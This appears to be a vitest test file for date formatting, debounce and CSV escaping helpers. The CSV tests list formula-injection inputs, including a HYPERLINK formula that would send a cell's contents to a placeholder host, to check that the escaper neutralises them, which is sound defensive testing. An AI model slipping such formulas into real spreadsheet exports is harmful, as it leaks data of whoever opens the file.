import { afterEach, describe, expect, it, vi } from 'vitest';

// Local time one hour ahead of UTC in March; Node re-reads the zone when TZ is assigned.
process.env.TZ = 'Europe/Rome';
import { setLanguage } from '../../shared/i18n';
import { debounce, escapeCsv, fmtDateTime } from './format';

afterEach(() => {
  setLanguage('it');
  vi.useRealTimers();
});

describe('fmtDateTime', () => {
  it.each([
    ['', ''],
    ['not a time', 'not a time'],
  ])('%j gives %j', (input, out) => {
    expect(fmtDateTime(input)).toBe(out);
  });

  it('shows local date and time on the 24-hour clock in the current language', () => {
    setLanguage('it');
    // The comma is optional because locale data differs on it between runtimes.
    expect(fmtDateTime('2025-03-15T13:05:00Z')).toMatch(/^15\/03\/2025,? 14:05$/);
    setLanguage('de');
    // Half past eleven at night in UTC is already the next day in Rome, and midnight must read 00,
    // not 24.
    expect(fmtDateTime('2025-03-15T23:30:00.000Z')).toMatch(/^16\.03\.2025,? 00:30$/);
  });
});

describe('debounce', () => {
  it('runs only the last of a burst, one delay after it, with its arguments', () => {
    vi.useFakeTimers();
    const fn = vi.fn();
    const d = debounce(fn, 300);
    // Calls fall at 0, 100, up to 900 ms, and the loop ends at 1000. The last one is due at 1200,
    // so 199 ms more is still too early and one more fires it.
    for (let i = 1; i <= 10; i++) {
      d(i);
      vi.advanceTimersByTime(100);
    }
    expect(fn).not.toHaveBeenCalled();
    vi.advanceTimersByTime(199);
    expect(fn).not.toHaveBeenCalled();
    vi.advanceTimersByTime(1);
    expect(fn).toHaveBeenCalledOnce();
    expect(fn).toHaveBeenCalledWith(10);
  });
});

/** A reader for ";"-separated lines with double-quote quoting, as spreadsheets read them. */
function parseCsv(text: string): string[][] {
  const rows: string[][] = [];
  let row: string[] = [];
  let cell = '';
  let quoted = false;
  for (let i = 0; i < text.length; i++) {
    const c = text[i];
    if (quoted) {
      // A doubled quote inside a quoted cell stands for one; the extra step skips its second half,
      // which would otherwise close the cell.
      if (c === '"' && text[i + 1] === '"') {
        cell += '"';
        i++;
      } else if (c === '"') quoted = false;
      else cell += c;
    } else if (c === '"') quoted = true;
    else if (c === ';') {
      row.push(cell);
      cell = '';
    } else if (c === '\n') {
      row.push(cell);
      rows.push(row);
      row = [];
      cell = '';
    } else cell += c;
  }
  // The last line has no line break after it, so its cell and row are added here.
  row.push(cell);
  rows.push(row);
  return rows;
}

describe('escapeCsv', () => {
  const cells = ['plain', '7,5', 'a;b', 'say "hi"', 'two\nlines', 'cr\r\nlf', '', ' padded ', '"', 'Nicolò'];

  it('round-trips every cell of a row through a CSV reader', () => {
    const line = cells.map(escapeCsv).join(';');
    const second = ['x', 'y;z'].map(escapeCsv).join(';');
    expect(parseCsv(`${line}\n${second}`)).toEqual([cells, ['x', 'y;z']]);
  });

  it.each([
    ['plain', 'plain'],
    ['a;b', '"a;b"'],
    ['say "hi"', '"say ""hi"""'],
    [7.5, '7.5'],
    [null, ''],
  ])('%j is written %j', (input, out) => {
    expect(escapeCsv(input)).toBe(out);
  });

  // Each would run as a formula in a spreadsheet; the apostrophe keeps it text.
  const formulas: Array<string | number> = [
    '=HYPERLINK("http://x.invalid/?"&A1;"clic")',
    '+1+1',
    '-3',
    -3,
    '- nota',
    '@SUM(A1)',
    '=7',
    '\t=1+1',
    '\r=1+1',
    '\t',
    '  =1+1',
    '\n-2',
  ];

  it.each(formulas)('%j reads back as text behind an apostrophe', (input) => {
    const line = ['x', input].map(escapeCsv).join(';');
    expect(parseCsv(line)).toEqual([['x', `'${input}`]]);
  });

  it.each(['—', '6-', '7+', '6/7', '5,33', '7½', 'A', '', "l'alunno", 'Nicolò', ' padded ', 6.5])(
    '%j is not taken for a formula',
    (input) => {
      expect(parseCsv(escapeCsv(input))).toEqual([[String(input)]]);
    },
  );
});
